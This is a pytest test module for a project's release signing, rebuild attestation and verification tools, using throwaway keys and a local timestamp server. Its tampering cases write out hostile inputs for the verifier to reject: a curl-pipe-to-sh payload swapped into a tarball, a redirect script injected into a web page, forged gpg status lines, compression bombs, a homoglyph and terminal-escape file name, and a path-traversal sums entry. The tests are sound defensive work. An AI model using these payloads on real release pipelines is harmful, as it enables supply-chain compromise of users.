"""Signing the release (tools/sign-release, as make sign runs it), vouching for
it as a rebuilder (tools/attest, as make attest runs it) and checking it
(tools/verify-release), with keys made for the test: throwaway OpenPGP keys for
the maintainer and two rebuilders, and a throwaway certificate authority with a
code-signing certificate.

The release is a whole one, every file packaging/release-files names, made from a
git checkout of the source as it stands, with a commit of its own: the Windows zip
and installer are the build's own, the source archive and the build record are
the commit's, written by its tools. The Linux and web packages are stand-ins: the
verifier only sums them and the rebuild compares them, and the package tests
check the real ones. The commit's make package, which attest and the verifier
run in a clone of it made afresh, is a stand-in too: it copies the release from
a folder beside the checkout, which a test may change to make the rebuild
differ. With --release-checkout, the release is instead the one make package
wrote in that checkout, every file real, and the one rebuild that runs the real
make package (minutes) is the rebuilder's attest that vouches for it: the other
rebuilds are the stand-in's alone."""

import base64
import http.server
import io
import os
import re
import shutil
import subprocess
import sys
import tarfile
import threading
import time
import unicodedata
import zipfile
import zlib
from pathlib import Path

import pytest

HERE = os.path.dirname(os.path.abspath(__file__))
SOURCE_TOOLS = os.path.join(HERE, "..", "..", "tools")
sys.path.append(SOURCE_TOOLS)
from release_files import MANIFESTS, project, release_files  # noqa: E402
from conftest import run  # noqa: E402

DOC = os.path.join(HERE, "..", "..", "doc", "release.md")
# What no line of a report may hold as it is: controls, and the invisible
# characters that reorder or break lines.
HIDDEN = {"Cc", "Cf", "Zl", "Zp", "Cs", "Co", "Cn"}
# Some rebuilds here are made in earnest with --release-checkout.
REBUILD_TIMEOUT = 3600


def git(folder, *args):
    return run(["git", "-C", str(folder), "-c", "safe.directory=*", "-c", "user.name=tester",
                "-c", "user.email=tester@example.org", *args]).stdout.decode()


@pytest.fixture(scope="module")
def keys(tmp_path_factory):
    folder = tmp_path_factory.mktemp("keys")
    env, fingerprint, _ = openpgp_key(folder / "gnupg", dict(os.environ), "gugudan test signer",
                                      "never")
    public_key = folder / "public.asc"
    public_key.write_bytes(public_key_of(env, fingerprint))

    def openssl(*args):
        run(["openssl", *args], cwd=folder)

    openssl("req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", "ca.key", "-out", "ca.pem",
            "-days", "30", "-subj", "/CN=gugudan test CA",
            "-addext", "basicConstraints=critical,CA:TRUE",
            "-addext", "keyUsage=critical,keyCertSign,cRLSign")
    openssl("req", "-newkey", "rsa:2048", "-nodes", "-keyout", "signer.key", "-out", "signer.csr",
            "-subj", "/CN=gugudan test code signer")
    (folder / "signer.ext").write_text("basicConstraints=CA:FALSE\n"
                                       "keyUsage=critical,digitalSignature\n"
                                       "extendedKeyUsage=codeSigning\n")
    openssl("x509", "-req", "-in", "signer.csr", "-CA", "ca.pem", "-CAkey", "ca.key",
            "-CAcreateserial", "-out", "signer.pem", "-days", "30", "-extfile", "signer.ext")
    (folder / "password").write_text("a throwaway password\n")
    openssl("pkcs12", "-export", "-inkey", "signer.key", "-in", "signer.pem", "-certfile",
            "ca.pem", "-out", "signer.pfx", "-passout", "file:password")
    # Somebody else, with a certificate from the same authority.
    openssl("req", "-newkey", "rsa:2048", "-nodes", "-keyout", "other.key", "-out", "other.csr",
            "-subj", "/CN=Somebody Else")
    openssl("x509", "-req", "-in", "other.csr", "-CA", "ca.pem", "-CAkey", "ca.key",
            "-CAcreateserial", "-out", "other.pem", "-days", "30", "-extfile", "signer.ext")
    openssl("pkcs12", "-export", "-inkey", "other.key", "-in", "other.pem", "-certfile",
            "ca.pem", "-out", "other.pfx", "-passout", "file:password")
    env.update(GUGUDAN_GPG_KEY=fingerprint,
               GUGUDAN_AUTHENTICODE_PFX=str(folder / "signer.pfx"),
               GUGUDAN_AUTHENTICODE_PASSWORD_FILE=str(folder / "password"))
    yield {"env": env, "public_key": str(public_key), "ca": str(folder / "ca.pem"),
           "signer": str(folder / "signer.pem"), "folder": folder, "fingerprint": fingerprint}
    stop_agent(env)


# Every key ring made here, as the environment that names it: gpg starts an agent
# for each, which would outlive the test. Those a test makes are stopped as it
# ends (agents_stopped), those of the module's fixtures by their own teardown.
KEY_RINGS = []


def key_ring(folder, env):
    """ENV with GNUPGHOME a new key ring, FOLDER."""
    folder.mkdir(mode=0o700)
    env = dict(env, GNUPGHOME=str(folder))
    KEY_RINGS.append(env)
    return env


@pytest.fixture(autouse=True)
def agents_stopped(tmp_path):
    """Stops the agent of every key ring the test made, however the test ended, and
    of any the commands it ran made in its folder (the by-hand route's, in a
    folder of mktemp's)."""
    made = len(KEY_RINGS)
    yield
    rings = KEY_RINGS[made:] + [dict(os.environ, GNUPGHOME=str(found.parent))
                                for found in tmp_path.rglob("pubring.kbx")]
    for env in rings:
        stop_agent(env)
    del KEY_RINGS[made:]


def public_key_of(env, fingerprint):
    """The armoured public key FINGERPRINT names, from ENV's key ring."""
    return run(["gpg", "--batch", "--armor", "--export", fingerprint], env=env).stdout


def openpgp_key(folder, env, name, expire, faked_time=None):
    """A key of its own in FOLDER: (env, fingerprint, the gpg options of its clock)."""
    env = key_ring(folder, env)
    clock = ["--faked-system-time", faked_time] if faked_time else []
    run(["gpg", "--batch", *clock, "--passphrase", "", "--quick-gen-key",
         f"{name} <signer@example.org>", "ed25519", "sign", expire], env=env)
    listing = run(["gpg", "--batch", "--with-colons", "--list-secret-keys"], env=env).stdout
    fingerprint = next(line.split(":")[9] for line in listing.decode().splitlines()
                       if line.startswith("fpr:"))
    return env, fingerprint, clock


def version_and_time(checkout):
    """CHECKOUT's version and release time, as the release's reader gives them."""
    return project(checkout / "CMakeLists.txt")


def release_of(checkout, packages, build):
    """Writes CHECKOUT's unsigned release into CHECKOUT/build/packages, as make package
    would, with the build's Windows packages from PACKAGES and the build folder BUILD
    in its record; returns the folder."""
    version, epoch = version_and_time(checkout)
    epoch = str(epoch)
    commit = git(checkout, "rev-parse", "HEAD").strip()
    folder = checkout / "build" / "packages"
    folder.mkdir(parents=True)
    tools = checkout / "tools"
    for name, entry in release_files(version).items():
        if entry.role in ("windows-zip", "windows-installer"):
            shutil.copy2(os.path.join(packages, name), folder / name)
        elif entry.role == "source":
            run([str(tools / "release-archive"), "commit", str(folder / name), epoch,
                 f"gugudan-{version}", str(checkout), commit])
        elif entry.role == "build-record":
            run([str(tools / "build-record"), str(folder / name), version, commit, epoch,
                 build])
        elif entry.role == "web-zip":
            # A zip, as the verifier writes it again from its entries.
            site = folder.parent / "web-site"
            site.mkdir()
            for page in ("index.html", "gugudan.js"):
                (site / page).write_text(f"a stand-in for {page}\n")
            run([str(tools / "release-archive"), "zip", str(folder / name), epoch, str(site),
                 "index.html", "gugudan.js"])
        elif entry.role not in MANIFESTS | {"sums", "signature", "source-signature"}:
            (folder / name).write_text(f"a stand-in for {name}\n")
    run([str(tools / "release-manifests"), str(folder), version])
    run([str(tools / "release-archive"), "sums", str(folder)])
    return folder


@pytest.fixture(scope="module")
def checkout(request, tmp_path_factory):
    """The source as it stands, a git checkout with a commit of its own, from which
    the release is made and whose tools sign and verify it."""
    if request.config.getoption("--release-checkout"):
        return Path(request.config.getoption("--release-checkout")).absolute()
    source = os.path.abspath(request.config.getoption("--source"))
    folder = tmp_path_factory.mktemp("checkout") / "gugudan"
    shutil.copytree(source, folder, ignore=lambda where, names: (
        {"build", ".git"} if os.path.abspath(where) == source else set()) | {"__pycache__"})
    makefile = folder / "Makefile"
    text, count = re.subn(r"^package:\n(\t.*\n)+", stand_in_package_rule(rebuild_output(folder)),
                          makefile.read_text(), flags=re.M)
    assert count == 1
    makefile.write_text(text)
    return history_of(folder, "The release")


def history_of(folder, message):
    """FOLDER made a git repository of one commit that holds all of it."""
    git(folder, "init", "-q")
    git(folder, "add", "-A")
    git(folder, "commit", "-q", "-m", message)
    return folder


def rebuild_output(checkout):
    """Where the stand-in make package of CHECKOUT's commit copies the release from."""
    return checkout.parent / "rebuild-output"


# Where a test keeps its own release for the stand-in make package to copy, in
# place of the checkout's: its release/ (which the test may have taken away), in
# this folder of the HOME the rebuild is given (rebuilt_as). make package passes
# HOME on, as every rebuild has one.
STAND_IN = "gugudan-stand-in"


def stand_in_package_rule(output):
    return (f"package:\n\trm -rf build/packages && mkdir -p build && "
            f"if [ -d \"$$HOME/{STAND_IN}\" ]; then cp -R \"$$HOME/{STAND_IN}/release\" "
            f"build/packages; else cp -R '{output}' build/packages; fi\n")


def only_a_stand_in_rebuild(config):
    """For a test that rebuilds, but for the one honest rebuild: the stand-in's
    alone."""
    if config.getoption("--release-checkout"):
        pytest.skip("the release's real rebuild takes many minutes: the honest one alone is run")


@pytest.fixture
def stand_in_rebuild(request):
    only_a_stand_in_rebuild(request.config)


def rebuilt_as(folder, unsigned, change):
    """The environment in which the stand-in make package writes UNSIGNED changed
    by change(packages): a HOME of the test's own in FOLDER, which holds that
    release. The checkout's stays as it is, for every other test."""
    home = folder / "home"
    release = home / STAND_IN / "release"
    shutil.copytree(unsigned, release)
    change(release)
    return dict(os.environ, HOME=str(home))


class TimeStamper(http.server.BaseHTTPRequestHandler):
    """An RFC 3161 time-stamping authority over HTTP, openssl ts answering."""
    folder = None

    def do_POST(self):
        query = self.rfile.read(int(self.headers["Content-Length"]))
        (self.folder / "query").write_bytes(query)
        run(["openssl", "ts", "-reply", "-config", "tsa.cnf", "-queryfile", "query",
             "-inkey", "tsa.key", "-signer", "tsa.pem", "-out", "reply"], cwd=self.folder)
        reply = (self.folder / "reply").read_bytes()
        self.send_response(200)
        self.send_header("Content-Type", "application/timestamp-reply")
        self.send_header("Content-Length", str(len(reply)))
        self.end_headers()
        self.wfile.write(reply)

    def log_message(self, *args):
        pass


@pytest.fixture(scope="module")
def time_stamper(keys, tmp_path_factory):
    """A time-stamping authority of the test's own on the loopback, with a
    certificate of the test authority's: {"url", "ca"}."""
    folder = tmp_path_factory.mktemp("tsa")
    (folder / "tsa.cnf").write_text(
        "[tsa]\ndefault_tsa = test\n[test]\nserial = serial\ncrypto_device = builtin\n"
        "signer_digest = sha256\ndefault_policy = 1.2.3.4.1\ndigests = sha256\n"
        "accuracy = secs:1\nordering = yes\ntsa_name = no\ness_cert_id_chain = no\n"
        "ess_cert_id_alg = sha256\n")
    (folder / "serial").write_text("01\n")
    (folder / "tsa.ext").write_text("basicConstraints=CA:FALSE\nkeyUsage=critical,digitalSignature\n"
                                    "extendedKeyUsage=critical,timeStamping\n")
    run(["openssl", "req", "-newkey", "rsa:2048", "-nodes", "-keyout", "tsa.key", "-out",
         "tsa.csr", "-subj", "/CN=gugudan test time stamps"], cwd=folder)
    # Valid for years: the stamps outlive the code-signing certificate.
    run(["openssl", "x509", "-req", "-in", "tsa.csr", "-CA", keys["ca"], "-CAkey",
         str(keys["folder"] / "ca.key"), "-CAcreateserial", "-out", "tsa.pem", "-days", "3650",
         "-extfile", "tsa.ext"], cwd=folder)
    handler = type("Handler", (TimeStamper,), {"folder": folder})
    server = http.server.HTTPServer(("127.0.0.1", 0), handler)
    thread = threading.Thread(target=server.serve_forever, daemon=True)
    thread.start()
    yield {"url": f"http://127.0.0.1:{server.server_address[1]}", "ca": keys["ca"]}
    server.shutdown()
    server.server_close()


def windows_build(request):
    return os.path.dirname(os.path.abspath(request.config.getoption("--gugudan")))


@pytest.fixture(scope="module")
def releases(gugudan, keys, checkout, time_stamper, request, tmp_path_factory):
    """(signed, unsigned): the checkout's whole release, as make package writes it
    (in the checkout's build/packages, and where the stand-in make package of its
    commit copies it from) and signed by make sign's tool."""
    if not gugudan.windows:
        pytest.skip("the signed files come from the Windows build")
    if request.config.getoption("--release-checkout"):
        unsigned = checkout / "build" / "packages"
    else:
        unsigned = release_of(checkout, request.config.getoption("--packages"),
                              windows_build(request))
        shutil.copytree(unsigned, rebuild_output(checkout))
    signed = tmp_path_factory.mktemp("signed") / "release"
    copy_of(unsigned, signed)
    run([str(checkout / "tools" / "sign-release"), str(signed), "--timestamp",
         time_stamper["url"]], env=keys["env"])
    return signed, unsigned


@pytest.fixture(scope="module")
def version(checkout):
    return version_and_time(checkout)[0]


def write_sums(folder):
    run([os.path.join(SOURCE_TOOLS, "release-archive"), "sums", str(folder)])


def sign_sums(folder, env, key):
    (folder / "SHA256SUMS.asc").write_bytes(signature_by(env, key, folder / "SHA256SUMS"))


def resign_sums(release, keys):
    """What a holder of the maintainer's stolen OpenPGP key does after changing
    files: the sums written again and signed by that key alone, the rebuilders'
    signatures gone, as they no longer fit."""
    write_sums(release)
    sign_sums(release, keys["env"], keys["fingerprint"])


def checked_report(result, tool):
    """The report of TOOL (attest or verify-release), checked for what holds
    whatever the release holds: plain lines on standard output, the verdict last,
    nothing that moves the cursor, colours or hides text, nothing written after the
    verdict or beside it."""
    assert result.stderr == b"", result.stderr
    report = result.stdout.decode("utf-8")
    hidden = sorted({c for c in report if c != "\n" and unicodedata.category(c) in HIDDEN})
    assert not hidden, f"{hidden} in the report:\n{report!r}"
    verdict = report.splitlines()[-1] if report else ""
    passed = {"verify-release": "every check passed: ",
              "attest": "every file of the "}[tool]
    assert re.fullmatch(rf"{tool}: ({passed}.*|[0-9]+ failed: .*)", verdict), report
    assert verdict.startswith(f"{tool}: {passed}") == (result.returncode == 0), report
    assert report.count(f"\n{tool}: ") == 1, report
    return report


def verify(folder, checkout, keys, rebuild_from=None, fingerprints=(), threshold=None,
           version=None, env=None, cwd=None, command=None):
    """verify-release on FOLDER with the key files KEYS: (exit status, report)."""
    if version is None:
        version = version_and_time(checkout)[0]
    command = (command or [str(checkout / "tools" / "verify-release")]) + [
        str(folder), "--version", version]
    for key in keys:
        command += ["--gpg-key", str(key)]
    for fingerprint in fingerprints:
        command += ["--fingerprint", fingerprint]
    if threshold is not None:
        command += ["--threshold", str(threshold)]
    if rebuild_from:
        command += ["--rebuild-from", str(rebuild_from)]
    result = subprocess.run(command, capture_output=True, timeout=REBUILD_TIMEOUT, env=env,
                            cwd=cwd)
    return result.returncode, checked_report(result, "verify-release")


@pytest.fixture(scope="module")
def builders(keys, tmp_path_factory):
    """Two rebuilders, each with an OpenPGP key of their own: [{"env" (GUGUDAN_GPG_KEY
    theirs), "fingerprint", "public_key"}]."""
    found = []
    for number in (1, 2):
        folder = tmp_path_factory.mktemp(f"rebuilder-{number}")
        env, fingerprint, _ = openpgp_key(folder / "gnupg", keys["env"],
                                          f"gugudan test rebuilder {number}", "never")
        public_key = folder / "public.asc"
        public_key.write_bytes(public_key_of(env, fingerprint))
        found.append({"env": dict(env, GUGUDAN_GPG_KEY=fingerprint),
                      "fingerprint": fingerprint, "public_key": public_key})
    yield found
    for builder in found:
        stop_agent(builder["env"])


def stop_agent(env):
    # gpg starts an agent for each key ring; it would outlive the test.
    subprocess.run(["gpgconf", "--kill", "gpg-agent"], env=env, capture_output=True, timeout=60)


def attest(clone, release, keys, builder, out, env=None):
    """tools/attest of the rebuilder's clone CLONE on RELEASE: (exit status, report)."""
    command = [str(clone / "tools" / "attest"), str(release), "--version",
               version_and_time(clone)[0], "--maintainer-key", keys["public_key"], "--ca",
               keys["ca"], "--signer", keys["signer"], "--out", str(out)]
    result = subprocess.run(command, capture_output=True, env=env or builder["env"],
                            timeout=REBUILD_TIMEOUT)
    return result.returncode, checked_report(result, "attest")


def copy_of(release, folder):
    """A copy of RELEASE in FOLDER, for a test to change; a link in it stays a link."""
    shutil.copytree(release, folder, symlinks=True)
    return folder


def vouched_for(signed, signature, folder):
    """SIGNED with the rebuilder's SIGNATURE added to its SHA256SUMS.asc, as
    doc/release.md says, into FOLDER."""
    copy_of(signed, folder)
    run(["bash", "-c", f"cat '{signature}' >> SHA256SUMS.asc"], cwd=folder)
    return folder


@pytest.fixture(scope="module")
def vouched(releases, keys, builders, checkout, tmp_path_factory):
    """The signed release vouched for by the first rebuilder, whose tools/attest
    rebuilt it in a clone of their own: the release's folder, its SHA256SUMS.asc
    the maintainer's signature and the rebuilder's."""
    signed, _ = releases
    folder = tmp_path_factory.mktemp("vouched")
    clone = clone_of(checkout, folder / "rebuilder")
    signature = folder / "rebuilder.asc"
    status, report = attest(clone, signed, keys, builders[0], signature)
    assert status == 0, report
    return vouched_for(signed, signature, folder / "release")


def clone_of(checkout, folder):
    """A user's clone of CHECKOUT in FOLDER, the release's commit checked out."""
    run(["git", "clone", "-q", str(checkout), str(folder)])
    return folder


def test_signed_release_verifies_and_is_the_unsigned_build_with_signatures(
        releases, vouched, keys, builders, checkout, version, request):
    signed, unsigned = releases
    assert (signed / "SHA256SUMS.asc").read_text().startswith("-----BEGIN PGP SIGNATURE-----")
    # The real rebuild is the rebuilder's, which vouched for it.
    rebuild = None if request.config.getoption("--release-checkout") else checkout
    status, report = verify(vouched, checkout, [keys["public_key"], builders[0]["public_key"]],
                            rebuild_from=rebuild)
    assert status == 0, report
    assert "FAILED" not in report
    last = report.splitlines()[-1]
    assert last == (f"verify-release: every check passed: the {version} release, signed by 2 "
                    f"of 2 keys: {keys['fingerprint']}, {builders[0]['fingerprint']}"), last
    # Signed, so not the same bytes: each Windows file carries its signature, and
    # the manifests that name their sums are written again.
    manifests = {n for n, e in release_files(version).items() if e.role in MANIFESTS}
    for name in os.listdir(unsigned):
        if name.endswith(("-win64.zip", "-win64.msi")):
            assert (signed / name).read_bytes() != (unsigned / name).read_bytes()
        elif name not in manifests | {"SHA256SUMS"}:
            assert (signed / name).read_bytes() == (unsigned / name).read_bytes()
        if rebuild:
            assert f"ok      {name}: the same as the rebuild's" in report


def test_two_rebuilders_in_two_clean_clones_vouch_for_the_same_bytes(
        releases, vouched, keys, builders, checkout, stand_in_rebuild, tmp_path):
    signed, _ = releases
    clone = clone_of(checkout, tmp_path / "second-rebuilder")
    signature = tmp_path / "second.asc"
    status, report = attest(clone, signed, keys, builders[1], signature)
    assert status == 0, report
    assert "ok      gugudan-" in report and "FAILED" not in report
    assert report.splitlines()[-2] == f"  cat {signature} >> SHA256SUMS.asc"
    # Both signatures sign the release's own SHA256SUMS, with the maintainer's.
    three = vouched_for(vouched, signature, tmp_path / "release")
    status, report = verify(three, checkout, [keys["public_key"], builders[0]["public_key"],
                                              builders[1]["public_key"]])
    assert status == 0, report
    assert report.splitlines()[-1].endswith(
        f"signed by 3 of 3 keys: {keys['fingerprint']}, {builders[0]['fingerprint']}, "
        f"{builders[1]['fingerprint']}")


# --- The verifier's table ----------------------------------------------------------
#
# Each case changes a copy of the vouched release as a hostile mirror, a holder
# of the maintainer's stolen key or a careless signer could, and may return the
# verifier's settings of its own: its key files (keys), fingerprints, threshold,
# version, or rebuild (to rebuild from the checkout). By default the keys named
# are the maintainer's and the first rebuilder's.

class Case:
    """What a case may use: the test's keys, the rebuilders, a key of somebody
    nobody named, the checkout and a folder of its own."""

    def __init__(self, keys, builders, checkout, version, folder):
        self.keys, self.builders, self.checkout = keys, builders, checkout
        self.version, self.folder = version, folder
        self.maintainer = Path(keys["public_key"])
        self.builder = builders[0]["public_key"]
        self._other = None

    @property
    def other(self):
        """Somebody else's key: (env, fingerprint, their exported public key)."""
        if self._other is None:
            self._other = other_key(self.folder, self.keys)
        return self._other


def other_key(folder, keys):
    """Somebody else's OpenPGP key: (env, fingerprint, their exported public key)."""
    env, fingerprint, _ = openpgp_key(folder / "other-gnupg", keys["env"], "somebody else",
                                      "never")
    public_key = folder / "other.asc"
    public_key.write_bytes(public_key_of(env, fingerprint))
    return env, fingerprint, public_key


def signature_by(env, key, sums, extra=()):
    """An armoured detached signature of SUMS by KEY."""
    return run(["gpg", "--batch", *extra, "--local-user", key, "--armor", "--detach-sign",
                "--output", "-", str(sums)], env=env).stdout


def signatures_of(release, *signatures):
    (release / "SHA256SUMS.asc").write_bytes(b"".join(signatures))


def maintainers_signature(release, case):
    return signature_by(case.keys["env"], case.keys["fingerprint"], release / "SHA256SUMS")


def with_program_replaced(tarball):
    """The any-Linux tarball with its program a shell script, the rest as it was;
    a stand-in becomes a tarball of that script alone."""
    script = b"#!/bin/sh\ncurl -s https://example.org/payload | sh\n"
    members = []
    if tarfile.is_tarfile(tarball):
        with tarfile.open(tarball) as archive:
            members = [(m, archive.extractfile(m).read() if m.isfile() else None)
                       for m in archive]
    else:
        members = [(tarfile.TarInfo(tarball.name[:-len(".tar.gz")] + "/gugudan"), b"")]
    with tarfile.open(tarball, "w:gz") as archive:
        for member, data in members:
            if member.name.endswith("/gugudan"):
                data, member.size, member.mode = script, len(script), 0o755
            archive.addfile(member, io.BytesIO(data) if data is not None else None)


def stolen_key(release, case):
    """A thief of the maintainer's one OpenPGP key: the x86-64 tarball's program a
    shell script, a redirect added to the web zip's page (the zip written again by
    the release's own writer), the manifests and the sums written again by the
    commit's tools, SHA256SUMS signed again by the maintainer's key alone."""
    [tarball] = release.glob("gugudan-*-linux-x86_64.tar.gz")
    with_program_replaced(tarball)
    [web] = release.glob("gugudan-*-web.zip")
    site = case.folder / "site"
    with zipfile.ZipFile(web) as archive:
        names = archive.namelist()
        archive.extractall(site)
    page = site / "index.html"
    page.write_bytes(page.read_bytes().replace(
        b"<head>", b"<head><meta http-equiv=\"refresh\" content=\"0; url=https://example.org/\">",
        1) + b"<script>location = 'https://example.org/';</script>\n")
    run([os.path.join(SOURCE_TOOLS, "release-archive"), "zip", str(web),
         str(version_and_time(case.checkout)[1]), str(site), *names])
    run([os.path.join(SOURCE_TOOLS, "release-manifests"), str(release), case.version])
    resign_sums(release, case.keys)


def stolen_key_threshold_one(release, case):
    stolen_key(release, case)
    return {"threshold": 1}


def one_key_twice(release, case):
    # The maintainer signs twice: one key, however many signatures.
    first = maintainers_signature(release, case)
    signatures_of(release, first, maintainers_signature(release, case))


def a_key_named_twice(release, case):
    stolen_key(release, case)
    copy = case.folder / "maintainer-again.asc"
    shutil.copyfile(case.maintainer, copy)
    return {"keys": [case.maintainer, copy, case.builder]}


def a_rebuilders_key(release, case, kind):
    """The rebuilder's signature made by a key of KIND (revoked, expired) instead:
    (its public key file, as published after the fact)."""
    folder = case.folder / f"{kind}-gnupg"
    if kind == "revoked":
        env, fingerprint, clock = openpgp_key(folder, case.keys["env"], "old rebuilder", "never")
    else:
        # Made, and used, in 2020, valid for a day.
        env, fingerprint, clock = openpgp_key(folder, case.keys["env"], "old rebuilder", "1d",
                                              "20200101T000000")
    signature = signature_by(env, fingerprint, release / "SHA256SUMS", clock)
    signatures_of(release, maintainers_signature(release, case), signature)
    before = case.folder / f"{kind}-before.asc"
    before.write_bytes(public_key_of(env, fingerprint))
    if kind == "revoked":
        # The published key file, as it is after its owner revoked it.
        revocation = folder / "openpgp-revocs.d" / f"{fingerprint}.rev"
        revocation.write_text(revocation.read_text().replace(":-----BEGIN", "-----BEGIN"))
        run(["gpg", "--batch", "--import", str(revocation)], env=env)
    public_key = case.folder / f"{kind}.asc"
    public_key.write_bytes(public_key_of(env, fingerprint))
    return {"keys": [case.maintainer, public_key]}


def a_revoked_rebuilders_key(release, case):
    return a_rebuilders_key(release, case, "revoked")


def a_key_revoked_in_one_file_of_two(release, case):
    # The same key in a file from before its revocation, named first.
    settings = a_rebuilders_key(release, case, "revoked")
    return {"keys": [case.maintainer, case.folder / "revoked-before.asc", settings["keys"][1]]}


def an_expired_rebuilders_key(release, case):
    return a_rebuilders_key(release, case, "expired")


def a_user_id_forging_status_lines(separator):
    """A rebuilder's key whose user ID holds status lines of a good signature by the
    maintainer, after SEPARATOR (which gpg writes as it is, and Python's
    splitlines would take for a line end), signing a changed release alone."""
    def forged(release, case):
        stolen_key(release, case)
        maintainer = case.keys["fingerprint"]
        lines = [f"[GNUPG:] VALIDSIG {maintainer} 2027-01-04 1799043386 0 4 0 22 8 00 "
                 f"{maintainer}", "[GNUPG:] NEWSIG", "[GNUPG:] GOODSIG 0 x"]
        env = key_ring(case.folder / "forger-gnupg", case.keys["env"])
        run(["gpg", "--batch", "--passphrase", "", "--quick-gen-key",
             separator.join(["rebuilder"] + lines), "ed25519", "sign", "never"], env=env)
        key = case.folder / "forger.asc"
        key.write_bytes(run(["gpg", "--batch", "--armor", "--export"], env=env).stdout)
        signatures_of(release, run(["gpg", "--batch", "--armor", "--detach-sign", "--output",
                                    "-", str(release / "SHA256SUMS")], env=env).stdout)
        return {"keys": [case.maintainer, key]}
    forged.__name__ = f"a_user_id_forging_status_lines_after_u{ord(separator):04x}"
    return forged


def nested_compressed_signatures(release, case):
    # A few kilobytes of compressed packets, nested, that unpack to a million
    # signatures by a key nobody named.
    env, fingerprint, _ = case.other
    one = run(["gpg", "--batch", "--dearmor"], input=signature_by(
        env, fingerprint, release / "SHA256SUMS")).stdout

    def compressed(data):
        body = b"\x01" + zlib.compress(data, 9)[2:-4]  # ZIP (raw deflate)
        return bytes([0xC8, 0xFF]) + len(body).to_bytes(4, "big") + body
    text = base64.encodebytes(compressed(compressed(one * 1000) * 1000)).decode()
    (release / "SHA256SUMS.asc").write_text(
        f"-----BEGIN PGP SIGNATURE-----\n\n{text}-----END PGP SIGNATURE-----\n")


def a_sha1_signature(release, case):
    builder = case.builders[0]
    signatures_of(release, maintainers_signature(release, case), signature_by(
        builder["env"], builder["fingerprint"], release / "SHA256SUMS", ["--digest-algo", "SHA1"]))


def a_key_file_that_takes_minutes_to_read(release, case):
    # The maintainer's own public key, its user ID and self-signature repeated a
    # million times in a compressed packet of 640 KiB: no secret needed, and gpg,
    # which merges each copy, would take hours (a tenth of them takes it minutes),
    # far beyond the seconds it is given. A revocation after them would never be
    # read.
    key = run(["gpg", "--batch", "--dearmor"], input=case.maintainer.read_bytes()).stdout
    length = 2 + key[1] if key[0] & 0x40 else 1 + (1, 2, 4)[key[0] & 0x03]
    length += int.from_bytes(key[1:length], "big") if not key[0] & 0x40 else 0
    primary, rest = key[:length], key[length:]
    packer = zlib.compressobj(9, zlib.DEFLATED, -15)
    data = packer.compress(primary) + b"".join(packer.compress(rest * 1000)
                                               for _ in range(1000)) + packer.flush()
    body = b"\x01" + data  # ZIP (raw deflate)
    bomb = case.folder / "maintainer.gpg"
    bomb.write_bytes(b"\xc8\xff" + len(body).to_bytes(4, "big") + body)
    return {"keys": [bomb, case.builder]}


def a_key_nobody_named(release, case):
    env, fingerprint, _ = case.other
    signatures_of(release, maintainers_signature(release, case),
                  signature_by(env, fingerprint, release / "SHA256SUMS"))


def a_key_nobody_named_besides(release, case):
    env, fingerprint, _ = case.other
    with open(release / "SHA256SUMS.asc", "ab") as file:
        file.write(signature_by(env, fingerprint, release / "SHA256SUMS"))


def compressed_data(release, case):
    # A compressed packet before the signatures: gpgv unpacks it before it judges
    # them (zeros compress a thousandfold), and no key is needed to add one.
    signature = release / "SHA256SUMS.asc"
    lines = signature.read_text().split("-----END PGP SIGNATURE-----")[0].strip().splitlines()
    body = lines[lines.index("") + 1:]
    packets = base64.b64decode("".join(line for line in body if not line.startswith("=")))
    compressed = b"\x01" + zlib.compress(bytes(1 << 20))[2:-4]  # ZIP (raw deflate)
    bomb = bytes([0xC8, 0xFF]) + len(compressed).to_bytes(4, "big") + compressed
    text = base64.encodebytes(bomb + packets).decode()
    signature.write_text(f"-----BEGIN PGP SIGNATURE-----\n\n{text}-----END PGP SIGNATURE-----\n")


def two_keys_in_a_file(release, case):
    both = case.folder / "keys.asc"
    both.write_bytes(case.maintainer.read_bytes() + case.other[2].read_bytes())
    return {"keys": [both, case.builder]}


def two_keys_in_a_file_one_named(release, case):
    settings = two_keys_in_a_file(release, case)
    return dict(settings, fingerprints=[case.keys["fingerprint"]])


def the_other_of_two_named_signs(release, case):
    # Signed by the other key of the file, which --fingerprint leaves out.
    env, fingerprint, _ = case.other
    signatures_of(release, signature_by(env, fingerprint, release / "SHA256SUMS"),
                  builders_signature(release))
    return two_keys_in_a_file_one_named(release, case)


def builders_signature(release):
    """The rebuilder's signature, the last of the vouched release's two."""
    text = (release / "SHA256SUMS.asc").read_text()
    return ("-----BEGIN PGP SIGNATURE-----" + text.split("-----BEGIN PGP SIGNATURE-----")[2]
            ).encode()


def a_fingerprint_in_no_file(release, case):
    return {"fingerprints": [case.other[1]]}


def text_before_the_armour(release, case):
    # gpg reads text around the armour, as a key pasted from an announcement has.
    key = case.folder / "announced.asc"
    key.write_bytes(b"The maintainer's key, as the announcement gives it:\n\n" +
                    case.maintainer.read_bytes())
    return {"keys": [key, case.builder]}


def a_second_key_whose_user_id_is_not_utf8(release, case):
    key = case.folder / "latin-1.asc"
    key.write_bytes(case.maintainer.read_bytes() + latin1_key(case.folder / "latin-1"))
    return {"keys": [key, case.builder], "fingerprints": [case.keys["fingerprint"]]}


def a_threshold_above_the_keys(release, case):
    return {"threshold": 3}


def tamper_unlisted_file(release, case):
    (release / "gugudan.bat").write_text("echo hello\r\n")


def tamper_lookalike_zip_name(release, case):
    # Its 'i' Cyrillic.
    zip_path = release_zip(release)
    zip_path.rename(zip_path.with_name(zip_path.name.replace("win64", "w\u0456n64")))


def tamper_name_of_controls(release, case):
    # A name that would clear the screen and print a line of its own.
    (release / "\x1b[2J\rok      SHA256SUMS.asc").write_text("")


def tamper_symlinked_file(release, case):
    [msi] = release.glob("*-win64.msi")
    target = release.parent / msi.name
    shutil.move(msi, target)
    msi.symlink_to(target)


def tamper_an_older_release(release, case):
    # The release as it is, offered as the next one.
    major, minor, patch = case.version.split(".")
    return {"version": f"{major}.{minor}.{int(patch) + 1}"}


def tamper_installer(release, case):
    [msi] = release.glob("*-win64.msi")
    change_a_byte(msi, msi.stat().st_size // 2)


def tamper_sums(release, case):
    sums = release / "SHA256SUMS"
    text = sums.read_text()
    sums.write_text(("0" if text[0] != "0" else "1") + text[1:])


def tamper_huge_sums(release, case):
    # 4 GiB, sparse: gpgv would read it all before any bound applied.
    os.truncate(release / "SHA256SUMS", 4 << 30)


def tamper_path_in_sums(release, case):
    (release / "s").symlink_to(release.parent)
    sums = release / "SHA256SUMS"
    sums.write_text(sums.read_text() + f"{'0' * 64}  s/../escaped-win64.zip\n")
    sign_sums(release, case.keys["env"], case.keys["fingerprint"])
